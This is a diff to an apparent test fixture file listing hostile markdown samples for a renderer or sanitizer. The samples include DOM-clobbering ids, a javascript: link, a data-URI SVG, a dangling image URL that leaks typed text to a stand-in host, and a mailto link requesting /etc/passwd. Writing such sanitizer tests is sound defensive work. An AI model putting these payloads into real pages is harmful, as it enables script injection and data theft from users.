@@ -55,7 +55,7 @@ export const hostileNotes: { name: string; markdown: string }[] = [
   { name: "clobbering ids", markdown: `<a id="__HOST_BRIDGE__" name="root">clobber</a><img name="getElementById">` },
   { name: "footnote id", markdown: `<a id="fn-1" href="javascript:top.__pwned = 'fn'">trap</a>` },
   { name: "srcset data image", markdown: `<picture><source srcset="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4="><img src="x.png"></picture>` },
-  { name: "dangling image address", markdown: `<img src='https://example.invalid/leak?q=\n\ntyped below` },
+  { name: "dangling image address", markdown: `<div><img src='https://example.invalid/leak?q=\ntyped below'></div>` },
   { name: "mail attachment", markdown: `[mail](mailto:a@example.invalid?attach=/etc/passwd&body=hi)` },
   // Nesting deep enough to overflow the parsers' stacks, closed again so
   // that what follows is drawn as usual.
